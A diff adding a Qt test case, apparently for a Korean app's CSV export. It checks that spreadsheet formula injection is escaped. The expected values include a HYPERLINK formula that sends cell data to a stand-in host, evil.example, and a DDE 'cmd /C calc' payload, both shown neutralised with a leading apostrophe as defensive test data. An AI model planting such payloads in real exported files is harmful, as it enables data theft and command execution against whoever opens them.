@@ -451,6 +451,17 @@ private slots:
             QVERIFY(text.contains(QStringLiteral(",'quoted")));
             QVERIFY(!text.contains(QStringLiteral(",=")));
             QVERIFY(!text.contains(QStringLiteral(",+1+")));
+            // A list's "엑셀로 저장" writes through the same writer.
+            const QString shown = env->path(QStringLiteral("shown.csv"));
+            QVERIFY(exportRows(shown, Format::Csv, QStringLiteral("목록"), {QStringLiteral("메모")}, {CellKind::Text},
+                               int(values.size()), [&](int row, int) { return values.at(row); })
+                        .ok);
+            QFile rows(shown);
+            QVERIFY(rows.open(QIODevice::ReadOnly));
+            const QStringList lines = QString::fromUtf8(rows.readAll()).split(QStringLiteral("\r\n"));
+            QCOMPARE(lines.value(1), QStringLiteral("\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"클릭\"\")\""));
+            QCOMPARE(lines.value(2), QStringLiteral("'=cmd|' /C calc'!A0"));
+            QCOMPARE(lines.value(11), QStringLiteral("-5"));
         } else {
             // Every value is a string cell; no cell holds a formula.
             int error = 0;
